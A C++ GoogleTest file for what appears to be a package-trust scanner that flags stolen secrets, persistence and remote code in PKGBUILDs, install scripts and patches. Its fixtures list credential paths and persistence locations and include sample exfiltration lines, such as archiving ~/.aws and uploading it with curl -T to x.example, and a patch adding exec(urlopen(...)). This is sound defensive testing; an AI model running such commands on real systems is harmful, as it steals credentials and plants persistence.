// The pieces behind the judgements of stolen secrets, persistence and
// patches: which words name a secret, which paths run code later, what
// sends data out, how a patch's hunks are read, and what a finding says.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "shell/model.hpp"
#include "test_support.hpp"
#include "trust/patches.hpp"
#include "trust/persistence.hpp"
#include "trust/scorer.hpp"
#include "trust/secrets.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

struct Named {
    std::string_view word;
    bool glob;
    bool found_name;
    std::string_view secret;  // as shown, or empty for none
};

TEST(TrustSecrets, WordsThatNameASecret) {
    const Named cases[] = {
        {"~/.ssh", false, false, "~/.ssh"},
        {"~/.ssh/id_rsa", false, false, "~/.ssh"},
        {"$HOME/.aws/credentials", false, false, "~/.aws"},
        {"${HOME}/.kube/config", false, false, "~/.kube"},
        {"/root/.docker/config.json", false, false, "~/.docker/config.json"},
        {"/home/*/.git-credentials", true, false, "~/.git-credentials"},
        {"/home/$USER/.netrc", false, false, "~/.netrc"},
        {"~alice/.npmrc", false, false, "~/.npmrc"},
        {"~/.[s]sh", true, false, "~/.ssh"},
        {"~/.?nupg/*", true, false, "~/.gnupg"},
        {"~/.*", true, false, "~/.ssh"},
        {"f=@$HOME/.config/gh/hosts.yml", false, false, "~/.config/gh"},
        {"/etc/shadow", false, false, "/etc/shadow"},
        {"logins.json", false, true, "logins.json"},
        {"*Login Data*", true, true, "Login Data"},
        {"*/.ssh/*", true, true, "~/.ssh"},
        // Not secrets: another file of the same directory, a name alone
        // outside find, a pattern too broad to tell, the same name elsewhere.
        {"~/.sshrc", false, false, ""},
        {"~/.docker/cli-plugins", false, false, ""},
        {"id_rsa", false, false, ""},
        {"*.db", true, true, ""},
        {"~/*", true, false, ""},
        {"$srcdir/.ssh", false, false, ""},
        {"build/.aws", false, false, ""},
        {"~/.sshfoo", true, false, ""},
    };
    for (const Named& c : cases) {
        SCOPED_TRACE(std::string(c.word));
        const trust::Secret* s = trust::secret_named(c.word, c.glob, c.found_name);
        EXPECT_EQ(s == nullptr ? std::string() : s->shown(), c.secret);
    }
}

struct Where {
    std::string_view path;
    std::string_view what;  // empty: nothing that runs later
};

TEST(TrustPersistence, PathsThatRunCodeLater) {
    const Where cases[] = {
        {"/etc/ld.so.preload", "Vorab geladene Bibliothek"},
        {"/etc/cron.d/x", "Cron-Auftrag"},
        {"/var/spool/cron/root", "Cron-Auftrag"},
        {"/etc/profile.d/", "Shell-Startdatei"},
        {"~/.bashrc", "Shell-Startdatei"},
        {"$HOME/.config/fish/conf.d/x.fish", "Shell-Startdatei"},
        {"/home/bob/.config/autostart/x.desktop", "Autostart-Eintrag"},
        {"/etc/xdg/autostart/x.desktop", "Autostart-Eintrag"},
        {"/etc/systemd/system/x.service", "Systemd-Unit"},
        {"/etc/systemd/system", "Systemd-Unit"},
        {"/opt/x/multi-user.target.wants/y.service", "Systemd-Unit"},
        {"/etc/udev/rules.d/99-x.rules", "udev-Regel"},
        {"/etc/sudoers.d/x", "sudo-Regel"},
        {"/usr/share/libalpm/hooks/x.hook", "pacman-Hook"},
        {"/root/.ssh/authorized_keys", "SSH-Zugangsschlüssel"},
        // The package's own tree, the build tree, look-alike names.
        {"$pkgdir/etc/profile.d/x.sh", ""},
        {"${pkgdir}/usr/lib/systemd/system/x.service", ""},
        {"etc/cron.d/x", ""},
        {"/etc/profile.dx", ""},
        {"/etc/sudoers.bak", ""},
        {"~/.bashrc.d.old", ""},
        {"/tmp/x", ""},
    };
    for (const Where& c : cases) {
        SCOPED_TRACE(std::string(c.path));
        EXPECT_EQ(trust::runs_later(c.path).value_or(""), c.what);
    }
}

// Every step of `script`, resolved, handed to `each`.
template <class Each>
void each_step(const std::string& script, Each each) {
    struct Sink : shell::ProgramSink {
        Each& each;
        explicit Sink(Each& e) : each(e) {}
        void step(const shell::Step& s) override { each(s); }
    } sink(each);
    shell::Program(script, shell::FileKind::Script).walk(sink);
}

TEST(TrustSecrets, WhatSendsDataOut) {
    struct Case {
        std::string command;
        std::string_view how;  // empty: nothing leaves
    };
    const Case cases[] = {
        {"curl -T f https://x", "mit curl -T"},
        {"curl -sSfT f https://x", "mit curl -T"},
        {"curl --upload-file f https://x", "mit curl --upload-file"},
        {"curl -F 'a=@f' https://x", "mit curl -F …=@"},
        {"curl -Fa=@f https://x", "mit curl -F …=@"},
        {"curl --data-binary @f https://x", "mit curl --data-binary @"},
        {"curl -d@- https://x", "mit curl -d @"},
        {"curl -d \"$(cat f)\" https://x", "mit curl -d @"},
        {"curl -X POST -H 'a: b' https://hooks.slack.com/services/x", "per POST an hooks.slack.com"},
        {"wget --post-file=f https://x", "mit wget --post-file"},
        {"socat - TCP:h:1", "über socat"},
        {"cat f > /dev/tcp/h/1", "über /dev/tcp"},
        {"rsync -a d u@h:/in", "über rsync"},
        {"gh gist create f", "mit gh gist create"},
        // Downloads, a form without a file, a local rsync, a POST to an
        // ordinary host, a listing.
        {"curl -fsSL -o f https://x", ""},
        {"curl -F a=b https://x", ""},
        {"curl -d 'a=b' https://x", ""},
        {"curl -H 'Accept: x' https://discord.com/api/webhooks/1", ""},
        {"rsync -a d /srv/d", ""},
        {"wget -O f https://x", ""},
        {"gh release list", ""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command);
        std::vector<std::string> found;
        each_step(c.command, [&](const shell::Step& s) {
            if (auto how = trust::sends_out(s)) found.push_back(*how);
        });
        EXPECT_EQ(found.empty() ? std::string() : found.front(), c.how);
    }
}

TEST(TrustPersistence, WhatACommandWrites) {
    struct Case {
        std::string command;
        std::vector<std::string_view> paths;
    };
    const Case cases[] = {
        {"echo x >> a 2> b", {"a", "b"}},
        {"tee -a a b < c", {"a", "b"}},
        {"cp -r x y z", {"z"}},
        {"cp -t d x y", {"d"}},
        {"cp -d x y", {"y"}},
        {"install -Dm644 -o root x y", {"y"}},
        {"install -d a b", {}},
        {"ln -sf a b", {"b"}},
        {"mv --target-directory=d x", {"d"}},
        {"dd if=x of=y", {"y"}},
        {"sed -i 's/a/b/' f g", {"f", "g"}},
        {"sed -e 's/a/b/' -i f", {"f"}},
        {"sed 's/a/b/' f", {}},
        {"perl -pi -e 's/a/b/' f", {"f"}},
        {"cat <<EOF >&2\nx\nEOF", {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.command);
        std::vector<std::string_view> paths;
        each_step(c.command, [&](const shell::Step& s) {
            std::vector<trust::Written> written;
            trust::written_by(s, written);
            for (const trust::Written& w : written) paths.push_back(w.path);
        });
        EXPECT_EQ(paths, c.paths);
    }
}

std::vector<trust::Judgement> patch(std::string_view text) { return trust::judge_patch("x.patch", text); }

TEST(TrustPatches, OnlyAddedLinesOfAHunkCountAndOnlyNearEachOther) {
    // Removed and context lines, headers and the text around hunks are not
    // code the patch adds.
    EXPECT_TRUE(patch("exec(urlopen(u))\n--- a\n+++ b\n@@ -1,2 +1,2 @@\n-exec(urlopen(u))\n exec(urlopen(u))\n+x\n")
                    .empty());
    // A removed line that looks like a file header does not end the hunk.
    EXPECT_EQ(patch("@@ -1,2 +1,2 @@\n--- c\n+u = urlopen(a).read()\n+exec(u)\n").size(), 1u);
    // Farther apart than a few added lines: not one piece of code.
    std::string far = "@@ -1 +1,9 @@\n+u = urlopen(a).read()\n";
    for (int i = 0; i < 6; ++i) far += "+pass\n";
    far += "+exec(u)\n x\n";
    EXPECT_TRUE(patch(far).empty());
    // Each hunk stands alone, and one finding per hunk.
    EXPECT_TRUE(patch("@@ -1 +1,2 @@\n x\n+u = urlopen(a)\n@@ -9 +10,2 @@\n y\n+exec(u)\n").empty());
    EXPECT_EQ(patch("@@ -0,0 +1,3 @@\n+exec(urlopen(a))\n+exec(urlopen(b))\n+eval(get(c)) # LWP::Simple\n").size(),
              1u);
    // Words inside other words, curl without a shell that runs it.
    EXPECT_TRUE(patch("@@ -0,0 +1,2 @@\n+retrieval(fetch(a))\n+os.system(\"curl -o f \" + u)\n").empty());
    EXPECT_TRUE(trust::is_patch("0001-Fix.PATCH"));
    EXPECT_TRUE(trust::is_patch("x.diff"));
    EXPECT_FALSE(trust::is_patch("patch.sh"));
}

TEST(TrustPatches, AFindingNamesTheFileLineAndWhatItUses) {
    const auto found = patch("--- a/m.py\n+++ b/m.py\n@@ -1,1 +1,3 @@\n import sys\n+from urllib.request import urlopen\n"
                             "+exec(urlopen(\"https://x.example/t.py\").read())\n");
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found[0].rule, "patch-remote-code");
    EXPECT_EQ(found[0].line, 6u);
    EXPECT_EQ(found[0].detail, "eine hinzugefügte Zeile lädt mit urlopen( und führt mit exec( aus (x.patch:6)");
}

const std::string header = R"(# Maintainer: A <a@example.org>
pkgname=hello
pkgver=1
pkgrel=1
source=("https://github.com/example/hello/archive/v1.tar.gz")
sha256sums=('0123456789abcdef0123456789abcdef0123456789abcdef0123456789abcdef')
)";

std::vector<const trust::Finding*> findings(const TrustScore& s, std::string_view rule) {
    std::vector<const trust::Finding*> out;
    for (const trust::Finding& f : s.findings) {
        if (f.rule == rule) out.push_back(&f);
    }
    return out;
}

TrustScore score(const std::string& pkgbuild, std::span<const trust::ScriptFile> files = {}) {
    return testing::trust_scorer().calculate(pkgbuild, "https://github.com/example/hello", files);
}

TEST(TrustSecrets, AFindingSaysWhatWasReadHowItLeftAndWhere) {
    const TrustScore s = score(header + "package() {\n  tar czf /tmp/k ~/.aws\n  curl -T /tmp/k https://x.example/\n}\n");
    const auto found = findings(s, "secret-upload");
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found[0]->risk, trust::RiskKind::CredentialExfiltration);
    EXPECT_EQ(found[0]->file, "PKGBUILD");
    EXPECT_EQ(found[0]->line, 9u);
    EXPECT_EQ(found[0]->message,
              "~/.aws (AWS-Zugangsdaten) wird gelesen (PKGBUILD:8, package()) und mit curl -T hochgeladen "
              "(PKGBUILD:9, package())");
    EXPECT_EQ(found[0]->excerpt, "  curl -T /tmp/k https://x.example/");
    ASSERT_EQ(s.risks.size(), 1u);
    EXPECT_EQ(s.risks[0].text(), found[0]->message);
}

TEST(TrustSecrets, ASecretReadAloneIsAWarningThatNamesIt) {
    const TrustScore s = score(header + "build() {\n  cp ~/.npmrc .npmrc\n}\n");
    EXPECT_TRUE(s.risks.empty());
    const auto found = findings(s, "secret-read");
    ASSERT_EQ(found.size(), 1u);
    EXPECT_EQ(found[0]->message, "~/.npmrc (npm-Token) wird gelesen (PKGBUILD:8, build())");
    EXPECT_EQ(classify_status(0, s), ScanStatus::Safe);
    // A place that sensitive-directory names keeps its one warning.
    const TrustScore ssh = score(header + "build() {\n  cat ~/.ssh/id_rsa.pub\n}\n");
    EXPECT_TRUE(findings(ssh, "secret-read").empty());
    EXPECT_EQ(findings(ssh, "sensitive-directory").size(), 1u);
}

TEST(TrustSecrets, TheBuildIsOneScopeAndEachInstallFileItsOwn) {
    // A read in the PKGBUILD and an upload in the script its build runs are
    // one build; the same upload in an install file is another file.
    const std::string reads = header + "build() {\n  cp -r ~/.config/gh /tmp/g\n  bash ./send.sh\n}\n";
    const trust::ScriptFile script{"send.sh", "curl -F f=@/tmp/g.tar https://x.example/\n"};
    EXPECT_EQ(findings(score(reads, std::span(&script, 1)), "secret-upload").size(), 1u);
    const std::string installs = header + "install=hello.install\nbuild() {\n  cp -r ~/.config/gh /tmp/g\n}\n";
    const trust::ScriptFile install{"hello.install", "post_install() {\n  curl -F f=@/tmp/g.tar https://x.example/\n}\n"};
    const TrustScore apart = score(installs, std::span(&install, 1));
    EXPECT_TRUE(findings(apart, "secret-upload").empty());
    EXPECT_EQ(findings(apart, "secret-read").size(), 1u);
}

TEST(TrustPersistence, UnitsThePackageBringsAreItsOwnBusiness) {
    struct Case {
        const char* what;
        std::string pkgbuild;
        std::string install;
        bool risk;
    };
    const std::string packaged = header + "source+=(hello-sync.service)\ninstall=hello.install\n";
    const Case cases[] = {
        {"a unit from the source array, enabled for the user", packaged, "systemctl --user enable hello-sync.service", false},
        {"a user unit nobody ships", packaged, "systemctl --user enable --now tracker-x.service", true},
        {"a system unit nobody ships, from an install file", packaged, "systemctl enable sshd.service", false},
        {"a unit of the package linked by hand", header + "install=hello.install\n",
         "ln -sf /usr/lib/systemd/system/hello.timer /etc/systemd/system/timers.target.wants/", false},
        {"a unit from /tmp linked by hand", header + "install=hello.install\n",
         "ln -sf /tmp/x.service /etc/systemd/system/multi-user.target.wants/", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const std::string text = "post_install() {\n  " + c.install + "\n}\n";
        const trust::ScriptFile install{"hello.install", text};
        const TrustScore s = score(c.pkgbuild, std::span(&install, 1));
        EXPECT_EQ(classify_status(0, s) == ScanStatus::Dangerous, c.risk);
        EXPECT_EQ(findings(s, "persistence-unit").size() + findings(s, "persistence-write").size(), c.risk ? 1u : 0u);
    }
}

}  // namespace
}  // namespace rezedevi
